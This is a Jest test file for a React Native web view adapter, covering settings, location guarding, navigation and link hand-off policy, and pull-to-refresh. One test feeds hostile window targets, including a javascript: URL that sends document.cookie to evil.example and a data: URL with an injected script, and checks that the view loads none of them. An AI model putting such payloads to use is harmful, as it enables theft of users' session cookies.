import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { RefreshControl, ScrollView } from 'react-native';

import { locationGuardScript } from './location_guard';
import { AdvancedWebView, createPullToRefreshController } from './web_view';
import type {
  AdvancedWebViewHandle,
  AdvancedWebViewProps,
  AdvancedWebViewSettings,
  NavigationAction,
  NavigationAnswer,
} from './web_view.types';
import { pageFileScript } from '../downloads/page_files';
import { noteUserActivation } from '../links/hand_off';
import { decideNavigation } from '../links/link_policy';
import { fakeConsole, fakePlatform, fakeUrlOpener, TEST_HOME_URL } from '../testing/fakes';
import {
  eventPlatforms,
  loadEndEvent,
  loadErrorEvent,
  loadStartEvent,
  openWindowEvent,
  processGoneEvent,
  processGoneProp,
  progressEvent,
  shouldStartLoadEvent,
  type EventPlatform,
} from '../testing/web_view_events';

jest.unmock('./web_view');

/** Android's one bridge: the page-file script, in both injection slots, and its listener. */
function expectOnlyPageFileBridge(props: Record<string, unknown>) {
  expect(props.injectedJavaScript).toBe(pageFileScript(HOME));
  expect(props.injectedJavaScriptBeforeContentLoaded).toBe(pageFileScript(HOME));
  expect(props.onMessage).toEqual(expect.any(Function));
  expect(props).not.toHaveProperty('injectedJavaScriptObject');
}

const mockCommands = {
  goBack: jest.fn(),
  reload: jest.fn(),
  injectJavaScript: jest.fn(),
  clearCache: jest.fn(),
};

// Renders of the library's view, which the adapter keeps to changes of its own props.
const mockNativeRenders = { count: 0 };

jest.mock('react-native-webview', () => {
  const { forwardRef, useImperativeHandle } = require('react');
  const { View } = require('react-native');
  return {
    WebView: forwardRef(function MockWebView(props: object, ref: unknown) {
      useImperativeHandle(ref, () => mockCommands);
      mockNativeRenders.count += 1;
      return <View testID="native-web-view" {...props} />;
    }),
  };
});

const HOME = 'https://site.example/';

const SETTINGS: AdvancedWebViewSettings = {
  clearCacheOnCreate: true,
  javaScriptEnabled: true,
  domStorageEnabled: true,
  cacheEnabled: true,
  thirdPartyCookiesEnabled: true,
  gestureZoom: true,
  mediaPlaybackRequiresUserGesture: true,
  javaScriptCanOpenWindowsAutomatically: false,
  debuggingEnabled: false,
};

const PAGE = { url: HOME };
// What the adapter makes of each platform's frame flag.
const FRAME = { android: undefined, 'android-fallback': true, ios: true } as const;

function renderView(overrides: Partial<AdvancedWebViewProps> = {}) {
  const onRefresh = jest.fn(async () => {});
  const props: AdvancedWebViewProps = {
    initialRequest: { url: HOME },
    settings: SETTINGS,
    pullToRefresh: createPullToRefreshController({ enabled: true, color: '#050A30', onRefresh }),
    onCreated: jest.fn(),
    onLoadStart: jest.fn(),
    onLoadStop: jest.fn(),
    onLoadError: jest.fn(),
    onProgress: jest.fn(),
    shouldOverrideUrlLoading: jest.fn((): NavigationAnswer => undefined),
    onRenderProcessGone: jest.fn(),
    onUserActivation: noteUserActivation,
    ...overrides,
  };
  const view = render(<AdvancedWebView {...props} />);
  const native = () => screen.getByTestId('native-web-view').props;
  const handle = () => jest.mocked(props.onCreated).mock.calls[0]![0] as AdvancedWebViewHandle;
  return { props, view, native, handle, onRefresh };
}

/** A finger down and up on the page, as React Native's root view reports a tap over the web view. */
function tap(moved = 3) {
  const scroll = screen.UNSAFE_getByType(ScrollView);
  fireEvent(scroll, 'touchStart', touchAt(120, 300));
  fireEvent(scroll, 'touchEnd', touchAt(120 + moved, 300 - moved));
}

/** A drag the pull-to-refresh view takes over: React Native ends the gesture in a cancel. */
function scroll() {
  const view = screen.UNSAFE_getByType(ScrollView);
  fireEvent(view, 'touchStart', touchAt(120, 300));
  fireEvent(view, 'touchMove', touchAt(120, 340));
  fireEvent(view, 'touchCancel', touchAt(120, 340));
}

/** A scroll inside the page: the web view scrolls itself and the root still sees the finger lift. */
function scrollInPage() {
  const view = screen.UNSAFE_getByType(ScrollView);
  fireEvent(view, 'touchStart', touchAt(120, 500));
  fireEvent(view, 'touchMove', touchAt(120, 300));
  fireEvent(view, 'touchEnd', touchAt(120, 200));
}

function touchAt(pageX: number, pageY: number) {
  return {
    nativeEvent: { pageX, pageY, locationX: pageX, locationY: pageY, timestamp: Date.now() },
  };
}

function nativeEvent<T extends object>(payload: T) {
  return { nativeEvent: payload, preventDefault: jest.fn() };
}

const flush = () => act(async () => {});

beforeEach(() => {
  for (const command of Object.values(mockCommands)) command.mockClear();
  mockNativeRenders.count = 0;
});

describe('native view renders', () => {
  it('renders the native view again only when one of its own props changes', () => {
    const { props, view, native } = renderView();
    expect(mockNativeRenders.count).toBe(1);

    // The page renders again with new handlers; the indicator turns; the page scrolls.
    const onProgress = jest.fn();
    const onLoadStart = jest.fn();
    view.rerender(<AdvancedWebView {...props} onProgress={onProgress} onLoadStart={onLoadStart} />);
    act(() => screen.UNSAFE_getByType(RefreshControl).props.onRefresh());
    act(() => native().onScroll(nativeEvent({ contentOffset: { x: 0, y: 240 } })));
    expect(mockNativeRenders.count).toBe(1);

    // Its handlers, made once, reach what the page passed last.
    act(() => native().onLoadProgress(nativeEvent({ progress: 0.5 })));
    act(() => native().onLoadStart(nativeEvent({ url: HOME, loading: true })));
    expect(onProgress).toHaveBeenCalledWith(50);
    expect(onLoadStart).toHaveBeenCalledWith(HOME);
    expect(props.onProgress).not.toHaveBeenCalled();

    view.rerender(
      <AdvancedWebView {...props} settings={{ ...SETTINGS, javaScriptEnabled: false }} />,
    );
    expect(mockNativeRenders.count).toBe(2);
    expect(native().javaScriptEnabled).toBe(false);
  });
});

describe('advanced web view settings', () => {
  it.each(['android', 'ios'] as const)(
    'loads the initial request with the fixed safety settings and, on %s, no other script bridge',
    (os) => {
      fakePlatform.runAs(os);
      const { native } = renderView();
      expect(native()).toMatchObject({
        source: { uri: HOME },
        originWhitelist: ['*'],
        cacheMode: 'LOAD_DEFAULT',
        setDisplayZoomControls: false,
        setSupportMultipleWindows: true,
        allowFileAccess: false,
        allowFileAccessFromFileURLs: false,
        allowUniversalAccessFromFileURLs: false,
      });
      const bridge = ['onMessage', 'injectedJavaScript', 'injectedJavaScriptBeforeContentLoaded'];
      for (const absent of [
        ...(os === 'ios' ? bridge : []),
        'userAgent',
        'applicationNameForUserAgent',
        'incognito',
      ]) {
        expect(native()).not.toHaveProperty(absent);
      }
      if (os === 'android') expectOnlyPageFileBridge(native());
      expect(Object.keys(native().source)).toEqual(['uri']);
    },
  );

  it.each([
    ['javaScriptEnabled', 'javaScriptEnabled'],
    ['domStorageEnabled', 'domStorageEnabled'],
    ['cacheEnabled', 'cacheEnabled'],
    ['thirdPartyCookiesEnabled', 'thirdPartyCookiesEnabled'],
    ['gestureZoom', 'setBuiltInZoomControls'],
    ['mediaPlaybackRequiresUserGesture', 'mediaPlaybackRequiresUserAction'],
    ['javaScriptCanOpenWindowsAutomatically', 'javaScriptCanOpenWindowsAutomatically'],
    ['debuggingEnabled', 'webviewDebuggingEnabled'],
  ] as const)('maps the setting %s onto %s', (setting, prop) => {
    for (const value of [true, false]) {
      const { native, view } = renderView({ settings: { ...SETTINGS, [setting]: value } });
      expect(native()[prop]).toBe(value);
      view.unmount();
    }
  });

  it('keeps its first address when rendered again with another one', () => {
    const { props, view, native } = renderView();
    view.rerender(<AdvancedWebView {...props} initialRequest={{ url: `${HOME}other` }} />);
    expect(native().source).toEqual({ uri: HOME });
  });
});

describe("the phone's location", () => {
  // Other features may inject a script of their own; the guard is what location adds.
  const guard = locationGuardScript('https://site.example');

  it.each(
    (['android', 'ios'] as const).flatMap((os) => [
      { os, name: 'without the setting', extra: {} },
      { os, name: 'with no origin', extra: { locationOrigin: undefined } },
    ]),
  )(
    'on $os is refused $name: no location, no guard, scripts in the top frame only',
    ({ os, extra }) => {
      fakePlatform.runAs(os);
      const { native } = renderView({ settings: { ...SETTINGS, ...extra } });
      expect(native()).not.toHaveProperty('geolocationEnabled');
      expect(native().injectedJavaScriptBeforeContentLoaded ?? '').not.toContain(guard);
      expect(native()).not.toHaveProperty('injectedJavaScriptBeforeContentLoadedForMainFrameOnly');
    },
  );

  it("on Android keeps the page-file script after the guard: both features' scripts run", () => {
    fakePlatform.runAs('android');
    const settings = { ...SETTINGS, locationOrigin: 'https://site.example' };
    const { native } = renderView({ settings });
    expect(native().injectedJavaScriptBeforeContentLoaded).toBe(
      `${guard}\n;\n${pageFileScript(TEST_HOME_URL)}`,
    );
  });

  it.each(['android', 'ios'] as const)(
    "on %s is offered to the site's origin alone, in every frame, the guard first, for the life of the view",
    (os) => {
      fakePlatform.runAs(os);
      const settings = { ...SETTINGS, locationOrigin: 'https://site.example' };
      const { props, view, native } = renderView({ settings });
      const check = () => {
        expect(native()).toMatchObject({
          geolocationEnabled: true,
          injectedJavaScriptBeforeContentLoadedForMainFrameOnly: false,
        });
        expect(native().injectedJavaScriptBeforeContentLoaded.startsWith(guard)).toBe(true);
      };
      check();
      view.rerender(<AdvancedWebView {...props} settings={{ ...settings }} />);
      check();
      expect(mockNativeRenders.count).toBe(1);
    },
  );
});

describe('creation', () => {
  it.each([
    ['android', true, [[true]]],
    ['ios', true, [[false]]],
    ['android', false, []],
  ] as const)(
    'on %s with clearing %s: clear-cache calls %j, and one report of the handle',
    (os, clear, clearCalls) => {
      fakePlatform.runAs(os);
      const { props, view } = renderView({ settings: { ...SETTINGS, clearCacheOnCreate: clear } });
      view.rerender(<AdvancedWebView {...props} />);
      expect(mockCommands.clearCache.mock.calls).toEqual(clearCalls);
      expect(props.onCreated).toHaveBeenCalledTimes(1);
    },
  );

  it('answers can-go-back from the last navigation state and forwards go-back and reload', async () => {
    const { native, handle } = renderView();
    await expect(handle().canGoBack()).resolves.toBe(false);

    act(() => native().onNavigationStateChange({ url: `${HOME}a`, canGoBack: true }));
    await expect(handle().canGoBack()).resolves.toBe(true);
    act(() => native().onNavigationStateChange({ url: HOME, canGoBack: false }));
    await expect(handle().canGoBack()).resolves.toBe(false);

    await handle().goBack();
    await handle().reload();
    expect(mockCommands.goBack).toHaveBeenCalledTimes(1);
    expect(mockCommands.reload).toHaveBeenCalledTimes(1);
  });

  it('loads a requested page by a new source, and sends the page to the same one again', async () => {
    const { native, handle } = renderView();
    mockCommands.injectJavaScript.mockClear();
    await act(() => handle().loadUrl(`${HOME}ao-vivo/`));
    expect(native().source).toEqual({ uri: `${HOME}ao-vivo/` });
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();

    // The user went on from there; the same page asked for again is a load, not a no-op.
    await act(() => handle().loadUrl(`${HOME}ao-vivo/`));
    expect(mockCommands.injectJavaScript.mock.calls).toEqual([
      [`window.location.assign("${HOME}ao-vivo/");true;`],
    ]);
  });
});

describe('a requested page the view already shows', () => {
  const LIVE = `${HOME}ao-vivo/`;
  const assign = `window.location.assign("${LIVE}");true;`;

  // The navigation states the library hands on (lib WebViewShared `updateNavigationState`) as
  // the tapped link to the page ended. Android: the finish it reports before the error, under
  // the failing address (RNCWebViewClient.java onReceivedError), now the view's own URL, which
  // loadSource (RNCWebViewManagerImpl.kt) compares a new source with. iOS: the start of a load
  // that then commits (apple/RNCWebViewImpl.m), after which visitSource skips that address.
  it.each([
    ['Android, its error page', 'android', [loadEndEvent('android', PAGE, LIVE)], 1, []],
    [
      'iOS, the page',
      'ios',
      [loadStartEvent('ios', PAGE, LIVE), loadEndEvent('ios', PAGE, LIVE)],
      0,
      [[assign]],
    ],
  ] as const)(
    'is loaded again over %s, not set as a source the library skips',
    async (_case, os, states, reloads, injected) => {
      fakePlatform.runAs(os);
      const { native, handle } = renderView();
      for (const state of states) act(() => native().onNavigationStateChange(state));
      mockCommands.injectJavaScript.mockClear();

      await act(() => handle().loadUrl(LIVE));

      expect(native().source).toEqual({ uri: HOME });
      expect(mockCommands.reload).toHaveBeenCalledTimes(reloads);
      expect(mockCommands.injectJavaScript.mock.calls).toEqual(injected);
    },
  );

  it('goes by a new source once the view has moved on to another address', async () => {
    fakePlatform.runAs('android');
    const { native, handle } = renderView();
    act(() => native().onNavigationStateChange(loadEndEvent('android', PAGE, LIVE)));
    act(() => native().onNavigationStateChange(loadEndEvent('android', PAGE, `${HOME}pre-jogo/`)));

    await act(() => handle().loadUrl(LIVE));

    expect(native().source).toEqual({ uri: LIVE });
    expect(mockCommands.reload).not.toHaveBeenCalled();
  });
});

describe('events', () => {
  const osOf = (platform: EventPlatform) => (platform === 'ios' ? 'ios' : 'android');

  it.each(eventPlatforms)('%s: reports a load start, its end, and a failed load', (platform) => {
    fakePlatform.runAs(osOf(platform));
    const { props, native } = renderView();
    const page = `${HOME}a`;
    native().onLoadStart(nativeEvent(loadStartEvent(platform, PAGE, page)));
    const error = nativeEvent(loadErrorEvent(platform, PAGE, page));
    native().onError(error);
    native().onLoadEnd(nativeEvent(loadEndEvent(platform, PAGE, page)));

    expect(jest.mocked(props.onLoadStart).mock.calls).toEqual([[page]]);
    expect(jest.mocked(props.onLoadError)).toHaveBeenCalledTimes(1);
    expect(error.preventDefault).toHaveBeenCalled();
    expect(jest.mocked(props.onLoadStop).mock.calls).toEqual([[page]]);
  });

  it('on Android skips the load start of a history change inside a finished page', () => {
    const { props, native } = renderView();
    // doUpdateVisitedHistory for a fragment: the page has finished, so loading is false.
    native().onLoadStart(nativeEvent(loadEndEvent('android', PAGE, `${HOME}a#odds`)));
    expect(props.onLoadStart).not.toHaveBeenCalled();
  });

  it('shows a page with an HTTP error status as sent: the status is no load error', () => {
    const { props, native } = renderView();
    // The library reports statuses such as 404 only through this prop.
    expect(native().onHttpError).toBeUndefined();
    native().onLoadEnd(nativeEvent(loadEndEvent('android', PAGE, `${HOME}missing`)));
    expect(props.onLoadError).not.toHaveBeenCalled();
  });

  it.each(
    eventPlatforms.flatMap((platform) =>
      [
        [0, 0],
        [0.004, 0],
        [0.5, 50],
        [0.994, 99],
        [0.999, 99],
        [1, 100],
      ].map(([fraction, percent]) => ({ platform, fraction, percent })),
    ),
  )(
    '$platform: reports progress $fraction as $percent percent',
    ({ platform, fraction, percent }) => {
      const { props, native } = renderView();
      native().onLoadProgress(nativeEvent(progressEvent(platform, PAGE, fraction!)));
      expect(jest.mocked(props.onProgress).mock.calls).toEqual([[percent]]);
    },
  );

  it.each(eventPlatforms)('%s: reports the end of the content process', (platform) => {
    const { props, native } = renderView();
    native()[processGoneProp[platform]](nativeEvent(processGoneEvent(platform, PAGE)));
    expect(props.onRenderProcessGone).toHaveBeenCalledTimes(1);
  });
});

describe('navigation interception', () => {
  it.each(
    eventPlatforms.flatMap((platform) =>
      (
        [
          [undefined, true],
          ['allow', true],
          ['cancel', false],
        ] as const
      ).map(([answer, goesOn]) => ({ platform, answer, goesOn })),
    ),
  )(
    '$platform: the answer $answer lets the view go on: $goesOn',
    ({ platform, answer, goesOn }) => {
      const policy = jest.fn((): NavigationAnswer => answer);
      const { native, handle } = renderView({ shouldOverrideUrlLoading: policy });
      const event = shouldStartLoadEvent(platform, PAGE, `${HOME}live`);
      expect(native().onShouldStartLoadWithRequest(event)).toBe(goesOn);
      expect(policy.mock.calls).toEqual([
        [handle(), { url: `${HOME}live`, isTopFrame: FRAME[platform] }],
      ]);
      expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    },
  );

  it.each([
    {
      name: 'a frame inside the page with a missing address',
      url: '',
      options: { subFrame: true },
      action: { url: undefined, isTopFrame: false },
    },
    {
      // The main document's address then comes as "", which names no document.
      name: 'a request naming no main document',
      url: `${HOME}live`,
      options: { noMainDocument: true },
      action: { url: `${HOME}live`, isTopFrame: false },
    },
  ])('iOS: passes $name as no top frame', ({ url, options, action }) => {
    const policy = jest.fn(
      (_handle: unknown, _action: NavigationAction): NavigationAnswer => undefined,
    );
    const { native } = renderView({ shouldOverrideUrlLoading: policy });
    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('ios', PAGE, url, options));
    expect(policy.mock.calls[0]![1]).toEqual(action);
  });
});

// The adapter and the page's link policy together, fed the library's own event shapes: where does
// the view end up, and what does the phone get?
describe('links as each platform delivers them', () => {
  type Opener = 'opens' | 'fails';
  interface Row {
    name: string;
    url: string;
    canOpen?: boolean;
    open?: Opener;
    subFrame?: boolean;
    /** Addresses the view loads, in order: at once, or later as the page's own navigation. */
    loads: (platform: EventPlatform) => string[];
    opened: (platform: EventPlatform) => string[];
    /** The one app each open was kept to, where it matters. */
    openedIn?: (platform: EventPlatform) => (string | undefined)[];
  }
  const FALLBACK = 'https://site.example/scanner';
  const INTENT = `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`;
  const always = (list: string[]) => () => list;
  const rows: Row[] = [
    {
      name: 'a page of the site',
      url: `${HOME}live`,
      loads: always([`${HOME}live`]),
      opened: always([]),
    },
    {
      name: 'a blob the page built',
      url: `blob:${HOME}5c1d`,
      loads: always([`blob:${HOME}5c1d`]),
      opened: always([]),
    },
    {
      name: 'an app scheme nobody takes',
      url: 'myapp://open',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: always(['myapp://open']),
    },
    {
      name: 'an undeclared scheme an app takes',
      url: 'tg://resolve?domain=korvani',
      canOpen: false,
      loads: always([]),
      opened: always(['tg://resolve?domain=korvani']),
    },
    {
      name: 'an intent whose app is missing, with a web fallback',
      url: INTENT,
      canOpen: false,
      open: 'fails',
      // iOS knows no intents: the address goes to the phone as it is, and nothing loads.
      loads: (platform) => (platform === 'ios' ? [] : [FALLBACK]),
      opened: (platform) => (platform === 'ios' ? [INTENT] : ['zxing://scan/']),
      openedIn: (platform) => (platform === 'ios' ? [undefined] : ['com.example.scanner']),
    },
    ...['content://com.android.contacts/contacts/1', 'file:///data/user/0/app/files/x'].map(
      (url): Row => ({
        name: `the phone's own ${url.split(':')[0]}`,
        url,
        loads: always([]),
        opened: always([]),
      }),
    ),
    {
      name: "an intent aimed at another app's content",
      url: 'intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end',
      loads: always([]),
      // iOS knows no intents and hands the address on as written; Android opens nothing.
      opened: (platform) =>
        platform === 'ios'
          ? ['intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end']
          : [],
    },
    {
      name: 'an intent whose fallback no browser can load',
      url: 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: (platform) =>
        platform === 'ios'
          ? [
              'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
            ]
          : ['zxing://scan/', 'market://details?id=com.example.scanner'],
    },
  ];

  async function follow(platform: EventPlatform, row: Row) {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    if (row.canOpen !== undefined) fakeUrlOpener.canOpenOp.resolvesWith(row.canOpen);
    if (row.open === 'fails') fakeUrlOpener.openOp.rejectsWith(new Error('no app for it'));
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    // The user taps the link: on Android the touch reaches JS before the view asks.
    if (platform !== 'ios') tap();
    const offer = (url: string) =>
      native().onShouldStartLoadWithRequest(
        shouldStartLoadEvent(platform, PAGE, url, { subFrame: row.subFrame }),
      ) as boolean;

    const loads: string[] = [];
    if (offer(row.url)) loads.push(row.url);
    await flush();
    for (const [script] of mockCommands.injectJavaScript.mock.calls) {
      const target = JSON.parse(/^window\.location\.assign\((.*)\);true;$/.exec(script)![1]!);
      // The view offers a navigation of the page like a tapped link.
      if (offer(target)) loads.push(target);
    }
    await flush();
    return loads;
  }

  const table = eventPlatforms.flatMap((platform) => rows.map((row) => ({ platform, ...row })));

  it.each(table)('$platform, $name', async ({ platform, ...row }) => {
    const loads = await follow(platform, row);
    expect(loads).toEqual(row.loads(platform));
    expect(fakeUrlOpener.opened).toEqual(row.opened(platform));
    if (row.openedIn) {
      const kept = fakeUrlOpener.openOp.calls.map(([, options]) => options.packageName);
      expect(kept).toEqual(row.openedIn(platform));
    }
    // Whatever the phone answered, nothing the view cannot show ever reaches it.
    for (const url of loads) expect(url).toMatch(/^(https?|blob|data|about):/);
  });

  it.each([
    { name: 'an embedded player', url: 'https://www.youtube.com/embed/x1', loadsIt: true },
    { name: 'an app scheme', url: 'myapp://open', loadsIt: false },
    { name: 'a phone number', url: 'tel:+351210000000', loadsIt: false },
  ])(
    'iOS, a frame inside the page asking for $name: loads in it: $loadsIt, opens nothing',
    async ({ url, loadsIt }) => {
      const loads = await follow('ios', {
        name: '',
        url,
        subFrame: true,
        loads: always([]),
        opened: always([]),
      });
      expect(loads).toEqual(loadsIt ? [url] : []);
      expect(fakeUrlOpener.canOpenOp.calls).toEqual([]);
      expect(fakeUrlOpener.openOp.calls).toEqual([]);
    },
  );
});

describe('windows opened by scripts', () => {
  it.each(
    eventPlatforms.flatMap((platform) =>
      (
        [
          [undefined, true],
          ['allow', true],
          ['cancel', false],
        ] as const
      ).map(([answer, loads]) => ({ platform, answer, loads })),
    ),
  )(
    '$platform: with the answer $answer the target loads in the same view: $loads',
    async ({ platform, answer, loads }) => {
      const target = `${HOME}popup`;
      const policy = jest.fn(
        (_handle: unknown, _action: NavigationAction): NavigationAnswer => answer,
      );
      const { native } = renderView({ shouldOverrideUrlLoading: policy });

      native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
      await flush();

      expect(policy.mock.calls[0]![1]).toEqual({ url: target, isTopFrame: true });
      expect(mockCommands.injectJavaScript.mock.calls).toEqual(
        loads ? [[`window.location.assign(${JSON.stringify(target)});true;`]] : [],
      );
    },
  );
});

describe('windows a script opens, to what only runs in the page', () => {
  it.each(
    eventPlatforms.flatMap((platform) =>
      [
        'javascript:fetch("https://evil.example/?c="+document.cookie)',
        'JavaScript:alert(1)',
        'data:text/html,<script>alert(document.domain)</script>',
        'about:blank',
      ].map((target) => ({ platform, target })),
    ),
  )('$platform: a window to $target loads nothing', async ({ platform, target }) => {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
    await flush();
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('Android: hand-offs only right after a tap', () => {
  const MARKET = 'market://details?id=com.example.casino';
  const offerFromPage = (native: () => { onShouldStartLoadWithRequest(event: object): unknown }) =>
    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('android', PAGE, MARKET));

  it('opens what the page asks for right after a tap on it', async () => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    tap();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.opened).toEqual([MARKET]);
  });

  it.each([
    ['no touch at all', () => {}],
    ['a pull, which the system ends in a cancel', scroll],
    ['a scroll inside the page', scrollInPage],
    ['a finger that moved 11 dp before it lifted', () => tap(11)],
    [
      'only a finger down',
      () => fireEvent(screen.UNSAFE_getByType(ScrollView), 'touchStart', touchAt(1, 1)),
    ],
  ])('after %s opens nothing, keeps the page and reports it once', async (_name, gesture) => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    gesture();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeConsole.errors.map(({ context }) => context)).toEqual([MARKET]);
  });

  it('opens nothing when the tap was more than 5 s before', async () => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    const tappedAt = performance.now();
    const clock = jest.spyOn(performance, 'now').mockReturnValue(tappedAt);
    tap();
    clock.mockReturnValue(tappedAt + 5_001);
    try {
      expect(offerFromPage(native)).toBe(false);
      await flush();
    } finally {
      jest.restoreAllMocks();
    }
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('pull to refresh', () => {
  const refreshControl = () => screen.UNSAFE_getByType(RefreshControl).props;

  it('on Android wraps the view in a full-height scroll view with a navy indicator', () => {
    renderView();
    expect(screen.UNSAFE_getByType(ScrollView).props.contentContainerStyle).toEqual({ flex: 1 });
    expect(refreshControl()).toMatchObject({
      colors: ['#050A30'],
      enabled: true,
      refreshing: false,
    });
  });

  it('is enabled only while the page is scrolled to its top', () => {
    const { native } = renderView();
    act(() => native().onScroll(nativeEvent({ contentOffset: { x: 0, y: 240 } })));
    expect(refreshControl().enabled).toBe(false);
    act(() => native().onScroll(nativeEvent({ contentOffset: { x: 0, y: 0 } })));
    expect(refreshControl().enabled).toBe(true);
  });

  it('stays disabled when the controller is made disabled', () => {
    renderView({
      pullToRefresh: createPullToRefreshController({
        enabled: false,
        color: '#050A30',
        onRefresh: jest.fn(async () => {}),
      }),
    });
    expect(refreshControl().enabled).toBe(false);
  });

  it('turns from the pull, runs the refresh action once, and stops on endRefreshing', async () => {
    const { props, onRefresh } = renderView();
    act(() => refreshControl().onRefresh());
    expect(refreshControl().refreshing).toBe(true);
    expect(onRefresh).toHaveBeenCalledTimes(1);

    await act(() => props.pullToRefresh.endRefreshing());
    expect(refreshControl().refreshing).toBe(false);
    await act(() => props.pullToRefresh.endRefreshing());
    expect(refreshControl().refreshing).toBe(false);
  });

  it('reports a failing refresh action', async () => {
    const onRefresh = jest.fn(() => Promise.reject(new Error('reload failed')));
    renderView({
      pullToRefresh: createPullToRefreshController({ enabled: true, color: '#050A30', onRefresh }),
    });
    act(() => refreshControl().onRefresh());
    await flush();
    expect(fakeConsole.errors.map((entry) => (entry.error as Error).message)).toEqual([
      'reload failed',
    ]);
  });

  it("on iOS leaves the pull to the view's own control, with no scroll view or scroll events", () => {
    fakePlatform.runAs('ios');
    const { native } = renderView();
    expect(screen.UNSAFE_queryByType(ScrollView)).toBeNull();
    expect(native().pullToRefreshEnabled).toBe(true);
    expect(native().onScroll).toBeUndefined();
  });
});
